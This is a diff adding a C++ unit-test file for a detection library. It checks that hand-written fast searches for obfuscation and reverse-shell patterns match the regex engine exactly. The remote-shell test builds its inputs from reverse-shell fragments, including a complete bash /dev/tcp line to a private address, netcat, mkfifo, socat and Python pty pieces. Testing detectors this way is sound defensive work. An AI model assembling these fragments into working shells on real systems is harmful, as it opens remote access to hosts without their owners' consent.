@@ -1,0 +1,126 @@
+// The hand-written searches must find exactly what the engine finds for
+// their patterns, match for match, on texts made to trip them: pieces of
+// each pattern's shape thrown together at random, cut anywhere.
+#include "detect/shortcuts.h"
+
+#include <gtest/gtest.h>
+
+#include <random>
+#include <string>
+#include <vector>
+
+#include "detect/tables/detect_patterns.h"
+
+namespace detect {
+namespace {
+
+using platform::Regex;
+
+// The chain readers' term, as assembled.cpp spells it.
+constexpr std::string_view kTermText = R"re((?:"(?:[^"\\]|\\.)*"|'(?:[^'\\]|\\.)*'|[A-Za-z_$][A-Za-z0-9_$]*))re";
+
+struct shaped {
+  const char* name;
+  std::string_view pattern;
+  const platform::Shortcut& shortcut;
+  std::vector<std::string> pieces;  // what its random texts are made of
+  std::vector<std::string> texts;   // and cases written out
+};
+
+const std::vector<shaped>& all() {
+  static const std::vector<shaped> s = {
+      {"base64 run", pat::kBase64Run, shortcut::kBase64Run,
+       {"QUJD", "REVG", "abcdefgh", "/", "//", "+", "-", "_", "=", "==", "===", " ", "\n", "\"", ".", "\xE9", "0123"},
+       {"", "QUJDREVGR0hJSktMTU5P", "QUJDREVGR0hJSktMTU5", "/QUJDREVGR0hJSktMTU5P==", "//////////////////ab",
+        "/a///////////////", "x QUJDREVGR0hJSktMTU5PUA=== y", "https://example.com/aGVsbG8gd29ybGQhISEh"}},
+      {"character codes", pat::kCharRun, shortcut::kCharRun,
+       {"1", "12", "123", "1234", "0x1", "0x41", "0X7f", "0x123", "0xg", ",", ", ", " ,", "\t", "\n", "\r\n", " ",
+        "a", "_", "x", ";", "-", "(", "0"},
+       {"", "1,2,3,4,5,6,7", "1,2,3,4,5,6,7,8", "a1,2,3,4,5,6,7,8", "1, 2 ,3,\n4,\t5 , 6,7,8,9x",
+        "0x41,0x42,0x43,0x44,0x45,0x46,0x47,0x48", "1234,1,2,3,4,5,6,7,8", "1,2,3,4,5,6,7,8_,9",
+        "[72, 101, 108, 108, 111, 44, 32, 119, 111, 114, 108, 100]", "1 ,\n2"}},
+      {"escaped literal", pat::kEscapedLiteral, shortcut::kEscapedLiteral,
+       {"\"", "'", "\\", "\\\"", "\\'", "\\\\", "\\n", "\n", "a", "bc", " ", "x\\x41", "`"},
+       {"", "\"a\"", "\"a\\\"b\"", "\"unclosed\n'ok'", "'a\\\nb'", "\"\\\"\\\"\\\"", "'\\'", "\"\\\\\""}},
+      {"chain term", kTermText, shortcut::kTerm,
+       {"\"", "'", "\\", "\\\"", "\\'", "\\n", "\n", "a", "$b", "_c9", "9", " ", "+", ".", "\xE9"},
+       {"", "a + \"b\" + 'c'", "x9 $y _z", "\"multi\nline\"", "\"\\\n\" rest", "'\\'' \"unclosed \\\" a b"}},
+  };
+  return s;
+}
+
+std::vector<std::pair<size_t, size_t>> spans(const Regex& re, std::string_view text) {
+  std::vector<std::pair<size_t, size_t>> out;
+  re.ForEach(text, [&](std::string_view m) { out.emplace_back(m.data() - text.data(), m.size()); });
+  return out;
+}
+
+TEST(Shortcuts, EachIsTakenForItsOwnPattern) {
+  for (const auto& s : all()) {
+    EXPECT_TRUE(Regex(s.pattern, Regex::Mode::kLatin1, s.shortcut).shortcut())
+        << s.name << ": the pattern changed; bring its search up to date (digest "
+        << std::hex << platform::PatternDigest(s.pattern) << ")";
+    EXPECT_FALSE(Regex(std::string(s.pattern) + "x", Regex::Mode::kLatin1, s.shortcut).shortcut()) << s.name;
+  }
+  EXPECT_TRUE(Regex(pat::kRevShellAny, Regex::Mode::kLatin1, shortcut::kRevShellAny).shortcut());
+}
+
+TEST(Shortcuts, FindWhatTheEngineFinds) {
+  std::mt19937 rng(7);
+  for (const auto& s : all()) {
+    const Regex fast(s.pattern, Regex::Mode::kLatin1, s.shortcut);
+    const Regex engine(s.pattern, Regex::Mode::kLatin1);
+    std::vector<std::string> texts = s.texts;
+    for (int n = 0; n < 20000; ++n) {
+      std::string t;
+      const int parts = static_cast<int>(rng() % 40);
+      for (int k = 0; k < parts; ++k) t += s.pieces[rng() % s.pieces.size()];
+      texts.push_back(std::move(t));
+    }
+    for (const auto& t : texts) {
+      ASSERT_EQ(spans(fast, t), spans(engine, t)) << s.name << " on \"" << t << "\"";
+      ASSERT_EQ(fast.Match(t), engine.Match(t)) << s.name << " on \"" << t << "\"";
+      // From inside the text, with what lies before it as context.
+      if (t.size() > 2) {
+        const std::string_view tail = std::string_view(t).substr(t.size() / 2);
+        ASSERT_EQ(fast.FindAll(tail), engine.FindAll(tail)) << s.name << " on \"" << t << "\"";
+      }
+    }
+  }
+}
+
+// The remote-shell pattern is screened by the pieces it is given: every
+// text it matches must hold one of them.
+TEST(Shortcuts, RemoteShellNeedsHoldForWhatItMatches) {
+  const Regex re(pat::kRevShellAny, Regex::Mode::kLatin1);
+  const std::string pieces[] = {
+      "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "sh -i", "nc ", "ncat.exe ", "NC.EXE\t", "-e ", "-c ", "-E ",
+      "cmd", "CMD.exe", "/bin/sh", "sh", "bash", " ", "\t", "\n", "\r", "\f", "x", "|", ";", "socat ",
+      "exec:'/bin/bash'", "mkfifo /tmp/f", "| nc 1 2", "<&3 >&3", "<& %d >& %d", "open(STDIN, \">&",
+      "os.dup2(s.fileno(),0) pty.spawn", "fsockopen(", "shell_exec('sh", "TCPSocket.new(", "system(c", "9 0>&1",
+      "/dev/udp/h/53"};
+  std::mt19937 rng(11);
+  int matched = 0;
+  for (int n = 0; n < 30000; ++n) {
+    std::string t;
+    const int parts = static_cast<int>(rng() % 12);
+    for (int k = 0; k < parts; ++k) t += pieces[rng() % std::size(pieces)];
+    if (!re.Match(t)) continue;
+    ++matched;
+    std::string lower = t;
+    for (char& c : lower)
+      if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
+    bool holds = false;
+    for (std::string_view need : shortcut::kRevShellAny.needs) {
+      std::string n(need);
+      for (char& c : n)
+        if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
+      holds = holds || lower.find(n) != std::string::npos;
+    }
+    ASSERT_TRUE(holds) << t;
+  }
+  EXPECT_GT(matched, 100);
+}
+
+}  // namespace
+}  // namespace detect
